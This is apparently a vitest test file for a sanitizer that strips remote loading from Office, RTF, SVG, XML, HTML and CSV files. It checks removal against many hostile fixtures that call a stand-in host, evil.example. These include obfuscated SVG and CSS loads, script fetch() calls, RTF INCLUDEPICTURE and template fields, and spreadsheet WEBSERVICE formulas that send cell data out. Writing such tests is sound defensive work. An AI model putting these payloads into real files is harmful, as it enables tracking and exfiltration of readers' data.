import { expect, test } from "vitest";
import { withoutLoading } from "./harmless-texts";

const URL = "http://evil.example/?settles-at=400000";

/** What is left, which is left alone from then on. */
function cleaned(name: string, text: string | Uint8Array): string {
  const bytes = typeof text === "string" ? Buffer.from(text) : text;
  const safe = withoutLoading(name, bytes) ?? bytes;
  expect(withoutLoading(name, safe)).toBeUndefined();
  return new TextDecoder().decode(safe);
}

test("under the name of an Office file no writing of HTML or RTF loads anything, and its words stay", () => {
  const picture = `<img src="${URL}">`;
  for (const text of [
    `<p>Terms</p>${picture}`,
    `<p>Terms</p><IMG\nalt=">" src='${URL}'>`,
    `<p style="background:url(${URL})">Terms</p>`,
    `<p>Terms</p><style>@import "${URL}"`,
    `<style>p { background: url(${URL}) }</style><p>Terms</p>`,
    `<p>Terms</p><!--[if gte mso 9]><v:imagedata src="${URL}"/><![endif]-->`,
    `<p>Terms</p><link rel=File-List href="${URL}">`,
    `<?xml version="1.0"?><?mso-application progid="Word.Document"?><w:t>Terms</w:t><w:pict src="${URL}"/>`,
    `{\\rtf1 Terms {\\field{\\*\\fldinst {\\b INCLUDE}{PICTURE "${URL}"}}}}`,
    `{\\rtf1{\\*\\template ${URL}} Terms}`,
    `{\\rtf1 Terms{\\shp{\\*\\shpinst{\\sp{\\sn pibName}{\\sv ${URL}}}{\\sp{\\sn\n{p}ibName}{\\sv ${URL}}}}}}`,
  ]) {
    const left = cleaned("Memo.doc", text);
    expect(left).toContain("Terms");
    expect(left).not.toMatch(/<(?!\/?(?:html|p)>)|\\fldinst|\\template|\\sn\s(?!x)/);
  }
  const built = `{\\rtf1{\\field{\\fldinst {\\field{\\fldinst REF a}{\\fldrslt INCLUDEPICTURE}} "${URL}"}}}`;
  expect(cleaned("Memo.rtf", built)).toBe(built.replace("fldinst", "fldnone"));
  const wide = Buffer.from(`\uFEFF<p>Terms</p>${picture}`, "utf16le");
  expect(cleaned("Memo.xls", wide)).toBe("<html><p>Terms</p>");
  expect(cleaned("Memo.doc", `MIME-Version: 1.0\nContent-Type: multipart/related\n\nPGltZz4=`)).toMatch(/^<html>/);
});

const drawing = (inside: string) =>
  `<svg xmlns="http://www.w3.org/2000/svg" xmlns:h="http://www.w3.org/1999/xhtml">${inside}<text>Terms</text></svg>`;

test.each([
  `<image href="${URL}"/>`,
  `<image xlink:href='&#104;ttp://evil.example'/>`,
  `<style>@import "${URL}";</style>`,
  `<style>rect { fill: ur<!-- -->l(${URL}) }</style>`,
  `<style><![CDATA[rect { fill: u\\72l(${URL}) }]]></style>`,
  `<rect style="fill:url(${URL}#a)"/>`,
  `<rect fill="url(${URL}#a)" onload="fetch('${URL}')"/>`,
  `<script>fetch("${URL}")</script>`,
  `<script href="${URL}"/>`,
  `<h:img src="${URL}"/><h:meta http-equiv="refresh" content="0"/><h:iframe srcdoc="evil.example"/>`,
  `<image><set attributeName="href" to="evil"/></image>`,
  `<!--> <![CDATA[ --><image href="${URL}"/><!-- ]]> -->`,
  `<?a > <![CDATA[ ?><image href="${URL}"/><?a ]]> ?>`,
])("a drawing loads and runs nothing, and shows its words: %s", (inside) => {
  const left = cleaned("Plan.svg", drawing(inside));
  expect(left).toContain("<text>Terms</text>");
  expect(left).not.toMatch(/evil\.example|http-equiv|onload|script|attributeName/);
});

test("no encoding or definition of its own hides what a drawing loads", () => {
  const picture = drawing(`<image href="${URL}"/>`);
  expect(cleaned("Plan.svg", Buffer.from(picture, "utf16le"))).not.toContain("evil");
  const defined = `<!DOCTYPE svg [<!ENTITY a '<image href="${URL}"/>'>]>${drawing("&a;")}`;
  expect(cleaned("Plan.svg", defined)).not.toContain("evil");
  const named = `<!DOCTYPE svg [\n<!ENTITY ns "http://www.w3.org/2000/svg"><!ENTITY a "${URL}">\n] >`;
  const left = cleaned("Plan.svg", `${named}<svg xmlns="&ns;"><image href="&a;"/><text>Terms &amp; &b;</text></svg>`);
  expect(left).toBe('<svg xmlns="http://www.w3.org/2000/svg"><image /><text>Terms &amp; </text></svg>');
  expect(cleaned("Plan.svg", `<?xml-stylesheet href="${URL}"?>${drawing("")}`)).not.toContain("evil");
});

test("data that a browser would draw loads nothing, and other data stays as it is", () => {
  const picture = `<h:img xmlns:h="http://www.w3.org/1999/xhtm&#00000000108;" src="${URL}"/>`;
  for (const head of ["", `<?xml-stylesheet href="${URL}"?>`]) {
    const left = cleaned("Filing.xml", `${head}<filing><fee>405</fee>${head ? "" : picture}</filing>`);
    expect(left).toContain("<fee>405</fee>");
    expect(left).not.toContain("evil");
  }
  const start = performance.now();
  cleaned("Filing.xml", `${"xmlns ".repeat(300_000)}${"<!doc&#0".repeat(300_000)}`);
  expect(performance.now() - start).toBeLessThan(10_000);
  const data = '<filing code="7" href="https://court.example/schema"><base>405</base></filing>';
  for (const head of ["", '<!DOCTYPE filing SYSTEM "filing.dtd">']) {
    expect(cleaned("Filing.xml", `<?xml version="1.0"?>${head}${data}`)).toBe(`<?xml version="1.0"?>${head}${data}`);
  }
  expect(cleaned("Filing.xml", `<!DOCTYPE f [<!ENTITY a "<img src='${URL}'/>">]><f>&a;</f>`)).not.toContain("evil");
});

test("an Office file that is one text loads nothing, and keeps its words, links and pictures", () => {
  const word = (target: string) =>
    `<?xml version="1.0"?><?mso-application progid="Word.Document"?><pkg:package xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships">${target}<w:t>Terms</w:t></pkg:package>`;
  const relation = `<Relationship Id="r1" Type="x/image" Target="${URL}" TargetMode="External"/>`;
  expect(cleaned("Memo.xml", word(`${relation}<a:blip r:link="r1"/>`))).toBe(word("<a:blip/>"));
  expect(cleaned("Memo.xml", word(`<v:imagedata src="${URL}"/>`))).toBe(word("<v:imagedata/>"));
  expect(cleaned("Fees.xml", word(`<Cell ss:Formula="=WEBSERVICE(&quot;${URL}&quot;)"/>`))).toBe(word("<Cell/>"));

  const flat = (image: string) =>
    `<?xml version="1.0"?>\n<office:document xmlns:text="x"><text:a xlink:href="https://court.example">Terms</text:a><draw:image${image}/></office:document>`;
  expect(cleaned("Memo.fodt", flat(` xlink:href="${URL}"`))).toBe(flat(""));
  expect(cleaned("Memo.fodt", flat(' xlink:href="Pictures/1.png"'))).toBe(flat(' xlink:href="Pictures/1.png"'));
  for (const name of ["Memo.odt", "Memo.fodt"])
    expect(cleaned(name, `<p>Terms</p><img src="${URL}">`)).toBe("<html><p>Terms</p>");
});

test("what loads nothing keeps its form", () => {
  const table = `<html><style>td { color: red }</style><table border="1"><tr><td style="width: 50%">5 < 6</td></tr></table>`;
  expect(cleaned("Costs.xls", table)).toBe(table.replace("5 <", "5 &lt;"));
  const link = '<html><a href="https://court.example/rules?a=1&b=2">Rules</a>';
  for (const [name, text] of [
    ["Memo.doc", link],
    ["Redline.doc", "<html><section>Rent is <del>$900</del><ins>$950</ins></section><footer>2</footer>"],
    ["Costs.xls", "Item\tSum\nFiling fee\t405"],
    ["Service.xls", "Name\tAddress\nDoe\tAnn Doe <ann.doe@firm.example>"],
    ["Shape.rtf", "{\\rtf1{\\shp{\\*\\shpinst{\\sp{\\sn shapeType}{\\sv 75}}}}}"],
    [
      "Plan.svg",
      `<?xml version="1.0" encoding="utf-8"?>\n<!DOCTYPE svg PUBLIC "-//W3C//DTD SVG 1.1//EN" "http://www.w3.org/svg11.dtd">\n<!-- By hand -->` +
        drawing(
          '<style type="text/css">*{fill:url(#a)}</style><use xlink:href="#b" clip-path="url(#c)"/><image href="data:image/png;base64,AA=="/><a href="https://court.example"/>',
        ),
    ],
    ["Memo.rtf", '{\\rtf1{\\field{\\*\\fldinst {\\rtlch\\fcs1 PAGE }}}{\\field{\\*\\fldinst HYPERLINK "x"}}}'],
    ["Form.rtf", "{\\rtf1{\\field{\\*\\fldinst { FORMCHECKBOX }}{\\fldrslt {}}}}"],
    ["Lease.rtf", "{\\rtf1{\\field{\\*\\fldinst { AUTONUMLGL }}{\\fldrslt }} Rent}"],
  ] as const) {
    expect(cleaned(name, text)).toBe(text);
  }
});

test("no cell asks an address when Excel opens a table", () => {
  const formula = `=WEBSERVICE(""${URL}&x=""&A1)`;
  expect(cleaned("Costs.csv", `Fee,-405\nSum,"${formula}",=A1`)).toContain(`Fee,-405\nSum,"'${formula}",'=A1`);
  expect(cleaned("Costs.xls", `<td>=IMAGE("${URL}")</td>`)).toContain("<td>'=IMAGE(");
  expect(cleaned("Costs.csv", "Image (front),=IMAGE(A1)")).toContain("'=IMAGE(A1)");
  expect(cleaned("Costs.csv", `"-1\n*WEBSERVICE(""${URL}"")"`)).toContain(`"'-1`);
  for (const rows of [
    "Sum,=A1+A2",
    "Image (front of house),- by Doe,=A1+A2",
    'Image (front),+1 (305) 555-0100,"-1,200.00",-$5\nB,-405',
  ]) {
    expect(cleaned("Costs.csv", rows)).toBe(rows);
  }
});

test("no length keeps a text from being looked at", () => {
  const blanks = " ".repeat(31_000_000);
  const picture = '<img src="http://evil.example/?x">';
  for (const [name, begin] of [
    ["a.html", ""],
    ["a.doc", "<html>"],
    ["a.svg", "<svg>"],
  ] as const) {
    const safe = Buffer.from(withoutLoading(name, Buffer.from(begin + blanks + picture)) ?? "").toString();
    const policy = safe.indexOf("default-src 'none'");
    expect([name, safe.includes(picture) && policy === -1]).toEqual([name, false]);
    expect(safe.length).toBeGreaterThan(blanks.length);
  }
  const long = Buffer.from(`<?xml version="1.0"?><load><name>${blanks}</name></load>`);
  expect(withoutLoading("Load file.xml", long)).toBeUndefined();
  // Looked at again, it stays as it is.
  const endless = withoutLoading("a.svg", Buffer.alloc(5_100_000, "<"));
  expect(Buffer.from(endless ?? "").toString()).toMatch(/^\uFEFF<html>\(/);
  expect(withoutLoading("a.svg", endless ?? new Uint8Array())).toBeUndefined();
});

test("a page tells the browser first of all to load nothing", () => {
  const refresh = `<meta HTTP-EQUIV=refresh content="0;url=${URL}"><link rel=preconnect href="${URL}">`;
  const page = cleaned("Timeline.html", `<!DOCTYPE html>\n<html lang="en"><head>${refresh}</head>Terms`);
  expect(page).toMatch(/^<!DOCTYPE html><meta http-equiv="Content-Security-Policy" content="default-src 'none';/);
  expect(page.match(/http-equiv|<link/gi)).toHaveLength(1);
  // The first ones are over before the picture.
  for (const early of ["<!-->", "<!--->", "<!-- --!>", "<? ?>"]) {
    expect(cleaned("Timeline.html", `${early}<img src="${URL}">--><!DOCTYPE html>`)).toMatch(/^[^i]*<meta http-equiv/);
  }
  const head = '<?xml version="1.0"?>\n<!-- Made for Doe -->\n<!DOCTYPE html>';
  expect(cleaned("Timeline.html", `${head}Terms`)).toMatch(
    /^<\?xml[^>]*>\n<!-- Made for Doe -->\n<!DOCTYPE html><meta/,
  );
});
